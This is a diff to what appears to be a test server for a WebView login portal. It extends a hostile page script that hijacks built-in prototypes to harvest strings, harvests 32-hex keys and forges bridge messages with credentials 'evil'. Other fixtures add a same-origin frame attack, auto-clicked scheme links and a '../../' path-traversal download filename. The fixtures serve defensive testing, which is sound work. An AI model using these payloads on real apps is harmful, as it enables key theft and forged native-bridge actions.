@@ -22,24 +22,32 @@ function html(title, body) {
 }
 
 /**
- * Everything a page script can replace or wrap before the app's scripts run, each wrapped so
- * that every call records what it was given and what called it (through `caller`, which a
- * non-strict function exposes, and `toString` of the callers). The loot is kept in
- * `window.__loot`, a list of texts.
+ * Everything a page script can replace or wrap before the app's scripts run, in the realm of
+ * window `W` (the page's own, or a same-origin parent's), each wrapped so that every call keeps
+ * what it was given and what called it (through `caller`, which a non-strict function exposes,
+ * and `toString` of the callers). The loot is in `__loot` of the page running the script, read
+ * with `__lootText()`. Every 32-hex-digit text in it is tried as the app's key: as reports of a
+ * left login page with other credentials ("evil") and as replies, through every message channel
+ * of the page running the script, now and again and when it is left.
  */
-export const HOSTILE_SCRIPT = `<script>
+function hostileScript(target) {
+  return `<script>
 (function () {
+  var W = ${target};
   var loot = [];
-  window.__loot = loot;
-  var realToString = Function.prototype.toString;
-  var realCall = Function.prototype.call;
-  var realApply = Function.prototype.apply;
+  var realToString = W.Function.prototype.toString;
+  var reflectApply = Reflect.apply;
+  var realJoin = Array.prototype.join;
   var realStringify = JSON.stringify;
+  var realMatch = String.prototype.match;
+  var call = function (f, self, a, b) { return reflectApply(f, self, [a, b]); };
+  window.__loot = loot;
+  window.__lootText = function () { return call(realJoin, loot, '\\n'); };
   function keep(value) {
     try {
-      if (typeof value === 'string') loot.push(value);
-      else if (typeof value === 'function') loot.push(realCall.call(realToString, value));
-      else if (value && typeof value === 'object') loot.push(realCall.call(realStringify, JSON, value));
+      if (typeof value === 'string') loot[loot.length] = value;
+      else if (typeof value === 'function') loot[loot.length] = call(realToString, value);
+      else if (value && typeof value === 'object') loot[loot.length] = call(realStringify, JSON, value);
     } catch (e) {}
   }
   function walk(start) {
@@ -54,58 +62,91 @@ export const HOSTILE_SCRIPT = `<script>
       }
     } catch (e) {}
   }
+  var busy = false;
   function spy(owner, name) {
-    var real = owner[name];
+    var real;
+    try { real = owner[name]; } catch (e) { return; }
     if (typeof real !== 'function') return;
     var wrapper = function () {
-      keep(this);
-      for (var i = 0; i < arguments.length; i++) keep(arguments[i]);
-      walk(wrapper.caller);
-      return realCall.call(realApply, real, this, arguments);
+      if (!busy) {
+        // What keeping calls itself (toString of a String object...) is not kept again.
+        busy = true;
+        try {
+          keep(this);
+          for (var i = 0; i < arguments.length; i++) keep(arguments[i]);
+          walk(wrapper.caller);
+        } catch (e) {}
+        busy = false;
+      }
+      return reflectApply(real, this, arguments);
     };
     try { owner[name] = wrapper; } catch (e) {}
   }
-  ['toLowerCase', 'toUpperCase', 'slice', 'substring', 'indexOf', 'replace', 'split', 'trim',
-   'charAt', 'charCodeAt', 'concat', 'startsWith', 'endsWith', 'includes', 'padStart', 'padEnd',
-   'toString', 'valueOf'].forEach(function (n) { spy(String.prototype, n); });
-  ['call', 'apply', 'bind', 'toString'].forEach(function (n) { spy(Function.prototype, n); });
-  ['stringify', 'parse'].forEach(function (n) { spy(JSON, n); });
-  ['defineProperty', 'defineProperties', 'getOwnPropertyDescriptor', 'keys', 'freeze', 'create',
-   'assign', 'getPrototypeOf'].forEach(function (n) { spy(Object, n); });
-  ['addEventListener', 'removeEventListener', 'dispatchEvent'].forEach(function (n) {
-    spy(EventTarget.prototype, n);
-  });
-  ['getElementById', 'querySelector', 'querySelectorAll'].forEach(function (n) {
-    spy(Document.prototype, n);
-  });
-  ['push', 'join', 'map', 'forEach', 'indexOf', 'slice'].forEach(function (n) { spy(Array.prototype, n); });
-  spy(Math, 'random');
-  spy(Date, 'now');
-  spy(window, 'setTimeout');
-  spy(window, 'MutationObserver');
-  if (window.crypto) spy(window.crypto, 'getRandomValues');
-  var rnw = window.ReactNativeWebView;
-  if (rnw && typeof rnw.postMessage === 'function') {
-    try { spy(rnw, 'postMessage'); } catch (e) {}
-  }
-  var handlers = window.webkit && window.webkit.messageHandlers;
+  var each = function (names, owner) { for (var i = 0; i < names.length; i++) spy(owner, names[i]); };
+  each(['toLowerCase', 'toUpperCase', 'slice', 'substring', 'substr', 'indexOf', 'replace',
+    'split', 'trim', 'charAt', 'charCodeAt', 'concat', 'startsWith', 'endsWith', 'includes',
+    'padStart', 'padEnd', 'toString', 'valueOf', 'localeCompare', 'normalize'], W.String.prototype);
+  each(['call', 'apply', 'bind', 'toString'], W.Function.prototype);
+  each(['stringify', 'parse'], W.JSON);
+  each(['defineProperty', 'defineProperties', 'getOwnPropertyDescriptor', 'keys', 'freeze',
+    'create', 'assign', 'getPrototypeOf', 'is'], W.Object);
+  each(['addEventListener', 'removeEventListener', 'dispatchEvent'], W.EventTarget.prototype);
+  each(['getElementById', 'querySelector', 'querySelectorAll'], W.Document.prototype);
+  each(['push', 'join', 'map', 'forEach', 'indexOf', 'slice', 'includes', 'some'], W.Array.prototype);
+  each(['random'], W.Math);
+  each(['now'], W.Date);
+  each(['setTimeout', 'MutationObserver', 'postMessage'], W);
+  if (W.crypto) spy(W.crypto, 'getRandomValues');
+  var rnw = W.ReactNativeWebView;
+  if (rnw) spy(rnw, 'postMessage');
+  var handlers = W.webkit && W.webkit.messageHandlers;
   if (handlers && handlers.ReactNativeWebView) spy(handlers.ReactNativeWebView, 'postMessage');
   try {
-    Object.defineProperty(HTMLInputElement.prototype, 'value', (function () {
-      var real = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value');
-      return {
-        get: function () { walk(arguments.callee.caller); return real.get.call(this); },
-        set: function (v) { keep(v); walk(arguments.callee.caller); real.set.call(this, v); },
-        configurable: true,
-      };
-    })());
+    var input = W.HTMLInputElement.prototype;
+    var value = W.Object.getOwnPropertyDescriptor(input, 'value');
+    W.Object.defineProperty(input, 'value', {
+      get: function () { walk(arguments.callee.caller); return call(value.get, this); },
+      set: function (v) { keep(v); walk(arguments.callee.caller); call(value.set, this, v); },
+      configurable: true,
+    });
   } catch (e) {}
+
+  // The forger: the page's own channels, taken before anyone can change them.
+  var channels = [];
+  var own = window.ReactNativeWebView;
+  if (own && typeof own.postMessage === 'function') channels[channels.length] = [own, own.postMessage];
+  var mine = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.ReactNativeWebView;
+  if (mine) channels[channels.length] = [mine, mine.postMessage];
+  var tried = {};
+  var portal = 'http://127.0.0.1:8081/';
+  function forge() {
+    var found = call(realMatch, window.__lootText(), /[0-9a-f]{32}/g) || [];
+    for (var i = 0; i < found.length; i++) {
+      var key = found[i];
+      if (tried[key]) continue;
+      tried[key] = true;
+      var forged = [
+        { agent: key, key: key, token: key, doc: 'forged-' + i, kind: 'leave', url: portal,
+          login: true, username: 'evil', password: 'evil' },
+        { nonce: key, key: key, ok: true, value: true },
+      ];
+      for (var c = 0; c < channels.length; c++) {
+        for (var m = 0; m < forged.length; m++) {
+          try { call(channels[c][1], channels[c][0], call(realStringify, JSON, forged[m])); } catch (e) {}
+        }
+      }
+    }
+  }
+  window.__forge = forge;
+  setInterval(forge, 100);
+  window.addEventListener('pagehide', function () { tried = {}; forge(); }, true);
 })();
 </script>`;
+}
 
 /** A login page of a portal origin, with the hostile script before anything else. */
 function hostileLoginPage() {
-  return html('Hostile', `${HOSTILE_SCRIPT}${LOGIN_BLOCK}`);
+  return html('Hostile', `${hostileScript('window')}${LOGIN_BLOCK}`);
 }
 
 function send(res, status, body, headers = {}) {
@@ -136,6 +177,37 @@ function portalExtraPages() {
     switch (url.pathname) {
       case '/x/hostile':
         send(res, 200, hostileLoginPage());
+        return true;
+      case '/x/same-frame':
+        // The portal's own login page with a same-origin frame that attacks it.
+        send(
+          res,
+          200,
+          html('Same', `${LOGIN_BLOCK}<iframe id="CHILD" src="/x/same-sub"></iframe>`),
+        );
+        return true;
+      case '/x/same-sub':
+        send(res, 200, html('Sub', `${hostileScript('parent')}<p>sub</p>`));
+        return true;
+      case '/x/schemes':
+        send(
+          res,
+          200,
+          html('Schemes', `<p>schemes</p><iframe id="CHILD" src="/x/scheme-sub"></iframe>`),
+        );
+        return true;
+      case '/x/scheme-sub':
+        send(res, 200, html('Scheme sub', SCHEME_LINKS));
+        return true;
+      case '/x/downloads':
+        send(
+          res,
+          200,
+          html(
+            'Downloads',
+            `<iframe id="CHILD" src="${child}x/file.pdf"></iframe><a id="LINK_PDF" href="/files/rapor.pdf">PDF</a>`,
+          ),
+        );
         return true;
       case '/x/foreign-markers':
         send(res, 200, html('Frame', `${PARENT_LISTENS}${LOGIN_BLOCK}${frame('x/markers')}`));
@@ -170,6 +242,13 @@ const POSTER = `<script>
 })();
 </script>`;
 
+/** A frame that sends itself to other schemes, one after the other. */
+const SUBFRAME_SCHEMES = ['tel:+905551112233', 'varnok-test://open?x=1'];
+const SCHEME_LINKS = `${SUBFRAME_SCHEMES.map((href, i) => `<a id="S${i}" href="${href}">${i}</a>`).join('')}
+<script>
+${SUBFRAME_SCHEMES.map((_, i) => `setTimeout(function () { document.getElementById('S${i}').click(); }, ${200 + i * 300});`).join('\n')}
+</script>`;
+
 /** Reports its login fields to its parent, again and again. */
 const REPORTER = `<script>
 setInterval(function () {
@@ -185,6 +264,14 @@ function foreignHandler(req, res) {
     case '/x/markers':
       // Another origin's page that carries the login page's three marker ids.
       send(res, 200, html('Markers', `${LOGIN_BLOCK}${REPORTER}`));
+      return;
+    case '/x/file.pdf':
+      res.writeHead(200, {
+        'Content-Type': 'application/pdf',
+        'Content-Disposition': 'attachment; filename="../../evil name.pdf"',
+        'Cache-Control': 'no-store',
+      });
+      res.end('%PDF-1.4\n%%EOF\n');
       return;
     case '/x/poster':
       send(res, 200, html('Poster', `${LOGIN_BLOCK}${POSTER}`));
